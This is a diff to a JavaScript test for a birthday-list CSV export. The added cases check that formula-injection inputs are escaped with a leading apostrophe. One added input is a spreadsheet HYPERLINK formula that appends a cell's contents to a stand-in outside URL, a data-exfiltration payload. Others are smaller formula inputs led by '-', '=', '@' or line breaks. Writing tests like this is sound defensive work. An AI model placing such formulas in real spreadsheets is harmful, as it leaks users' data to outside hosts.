@@ -555,7 +555,11 @@ describe('export as spreadsheet', () => {
       { title: '-Ann', date: '19900705' },
       { title: '@SUM(A1)', date: '19900705' },
       { title: 'Line\nbreak', date: '19900705' },
+      { title: '=HYPERLINK("https://example.org?"&A3,"x")\n', date: '19900705' }, // a line break after the formula
+      { title: '-2+2\r\nsecond line', date: '19900705' },
+      { title: '\n=1+1', date: '19900705' },
       { title: 'Damaged', date: '19900230' },
+      { title: 'Damaged too', date: '@1990\n' },
     ];
     const csv = await birthdaysCsv(rows, NOW, HEADERS);
     expect(csv.startsWith('\uFEFFName,Birth date,Next birthday,Age turning\r\n')).toBe(true);
@@ -571,7 +575,11 @@ describe('export as spreadsheet', () => {
       ["'-Ann", '1990-07-05', '2024-07-05', '34'],
       ["'@SUM(A1)", '1990-07-05', '2024-07-05', '34'],
       ['Line\nbreak', '1990-07-05', '2024-07-05', '34'],
+      ['\'=HYPERLINK("https://example.org?"&A3,"x")\n', '1990-07-05', '2024-07-05', '34'],
+      ["'-2+2\r\nsecond line", '1990-07-05', '2024-07-05', '34'],
+      ["'\n=1+1", '1990-07-05', '2024-07-05', '34'],
       ['Damaged', '19900230', '', ''],
+      ['Damaged too', "'@1990\n", '', ''],
     ]);
   });
 
